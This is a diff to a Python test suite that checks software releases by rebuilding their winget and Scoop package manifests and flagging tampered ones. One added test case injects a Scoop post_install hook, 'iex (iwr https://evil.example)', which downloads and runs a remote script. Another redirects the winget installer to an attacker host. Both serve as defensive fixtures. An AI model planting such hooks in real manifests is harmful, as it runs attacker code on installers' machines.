@@ -24,6 +24,8 @@ import zlib
 
 from releasing import check_release as check, signature_stamp
 from releasing.check_release import check_release
+from releasing.describe.scoop import write_scoop
+from releasing.describe.winget import write_winget
 from releasing.environment import tool_environment
 from releasing.processes import Processes, Steps
 from releasing.release_files import recorded_names
@@ -93,9 +95,9 @@ class Release:
         # The .deb's control files beside control, by name: (data, mode).
         self.deb_control = {}
         # Beside the packages, as a release made with an address has them; then its build record.
-        self.others = {f"winget.Example.Computername{ending}": b"PackageIdentifier: x\n"
-                       for ending in (".yaml", ".locale.en-US.yaml", ".installer.yaml")}
-        self.others["scoop.computername.json"] = b"{}\n"
+        # (the winget and Scoop manifests, as the packaging makes them of the packages, are
+        # written with them), and other files.
+        self.others = {}
         self.environment = {"SOURCE_DATE_EPOCH": "1700000000", "COMPUTERNAME_RELEASE_URL": "https://example.org/c/1.0",
                             "COMPUTERNAME_WINGET_ID": "Example.Computername"}
         self.left_out = set()
@@ -106,8 +108,9 @@ class Release:
         self.control_changes = {}
         # msibuild's SQL, run on the MSI once it is built.
         self.msi_queries = []
-        # What is done to the packages once written, each FUNCTION(folder).
+        # What is done to the packages once written, each FUNCTION(folder); and to the manifests.
         self.afterwards = []
+        self.after_describing = []
 
     def write(self, folder):
         folder.mkdir()
@@ -126,14 +129,36 @@ class Release:
                        "hashes": [{"alg": "SHA-256", "content": hashlib.sha256(data).hexdigest()}]}
                       for name, data in self.built.items()]
         (folder / "computername-1.0.cdx.json").write_text(json.dumps({"components": components}))
+        write_manifests(folder, self.environment, self.left_out)
         for name, data in self.others.items():
             (folder / name).parent.mkdir(exist_ok=True)
             (folder / name).write_bytes(data)
+        for change in self.after_describing:
+            change(folder)
         write_record(folder, self.environment)
         write_sums(folder)
         if self.sign_sums:
             self.sign_sums(folder)
         return folder
+
+
+def write_manifests(folder, environment, left_out=()):
+    """The winget and Scoop manifests, as the packaging makes them of the zip and the MSI in
+    FOLDER, for a release made with ENVIRONMENT; where a package is LEFT_OUT, what its manifests
+    are is not checked."""
+    release_url = environment.get("COMPUTERNAME_RELEASE_URL")
+    if not release_url:
+        return
+    facts = check.release_facts("1.0", environment["SOURCE_DATE_EPOCH"])
+    winget_id = environment.get("COMPUTERNAME_WINGET_ID")
+    for name in recorded_names("1.0", release_url, winget_id):
+        if name.startswith(("scoop.", "winget.")):
+            (folder / name).write_bytes(b"{}\n")
+    if ZIP not in left_out:
+        write_scoop(folder, facts, folder / ZIP, release_url)
+    if MSI not in left_out:
+        write_winget(Steps(Processes(), None, tool_environment(folder.parent)), folder, facts, folder / MSI, release_url,
+                     winget_id)
 
 
 def write_record(folder, environment):
@@ -525,7 +550,9 @@ ROWS = [
      lambda r: r.others.update({"scoop/computername.json": b'{"bin": "evil.exe"}\n'}),
      ["scoop/computername.json: not a file that a release holds"]),
     ("manifests in a release made without an address",
-     lambda r: r.environment.pop("COMPUTERNAME_RELEASE_URL") and r.environment.pop("COMPUTERNAME_WINGET_ID"),
+     lambda r: (r.environment.pop("COMPUTERNAME_RELEASE_URL"), r.environment.pop("COMPUTERNAME_WINGET_ID"),
+                r.others.update({name: b"{}\n" for name in recorded_names("1.0", "https://example.org/c/1.0",
+                                                                           "Example.Computername") if not name.startswith("computername")})),
      [f"scoop.computername.json: not a file that this release holds, by its build record",
       f"winget.Example.Computername.installer.yaml: not a file that this release holds, by its build record",
       f"winget.Example.Computername.locale.en-US.yaml: not a file that this release holds, by its build record",
@@ -553,9 +580,22 @@ ROWS = [
      lambda r: r.others.update({"computername-2.0.buildinfo": b"Format: 1.0\n"}),
      ["{folder}: holds the files of more than one version, 1.0, 2.0",
       "{folder}: holds 2 build records (*.buildinfo), not one"]),
-    ("the scoop manifest beside the winget one",
+    # The manifests, remade from the record's settings and the packages: a record that names
+    # changed ones, as an attacker who rewrites the download writes it, passes no further.
+    ("the Scoop manifest emptied",
      lambda r: r.others.update({"scoop.computername.json": b"{}\n"}),
-     []),
+     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
+    ("a Scoop manifest that runs a script of another's once installed",
+     lambda r: r.after_describing.append(lambda f: (f / "scoop.computername.json").write_text(
+         (f / "scoop.computername.json").read_text().replace('    "bin": ',
+                                                              '    "post_install": ["iex (iwr https://evil.example)"],\n    "bin": '))),
+     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
+    ("a winget installer manifest that names another installer, of another type",
+     lambda r: r.after_describing.append(lambda f: (f / "winget.Example.Computername.installer.yaml").write_text(
+         (f / "winget.Example.Computername.installer.yaml").read_text().replace('"msi"', '"exe"')
+         .replace("https://example.org/c/1.0/", "https://evil.example/"))),
+     ["winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, byte for "
+      "byte"]),
 ]
 
 
@@ -709,6 +749,8 @@ class HostileSizes(Releases):
             with self.subTest(fault):
                 folder = Release().write(self.scratch / f"row{number}")
                 tamper(folder)
+                # Sealed again, as one who rewrites the download can.
+                write_manifests(folder, Release().environment)
                 write_record(folder, Release().environment)
                 write_sums(folder)
                 checked = self.check(folder)
@@ -750,7 +792,9 @@ class TamperedReleases(Releases):
             ("a changed byte in a manifest",
              lambda f: (f / "winget.Example.Computername.installer.yaml").write_bytes(b"changed\n"),
              ["SHA256SUMS: winget.Example.Computername.installer.yaml does not have the SHA-256 it gives",
-              "winget.Example.Computername.installer.yaml: not the SHA-256 and size that the build record gives"]),
+              "winget.Example.Computername.installer.yaml: not the SHA-256 and size that the build record gives",
+              "winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, "
+              "byte for byte"]),
             ("a file it does not name", lambda f: (f / "winget.extra.yaml").write_bytes(b""),
              ["SHA256SUMS: does not name winget.extra.yaml",
               "winget.extra.yaml: not a file that this release holds, by its build record"]),
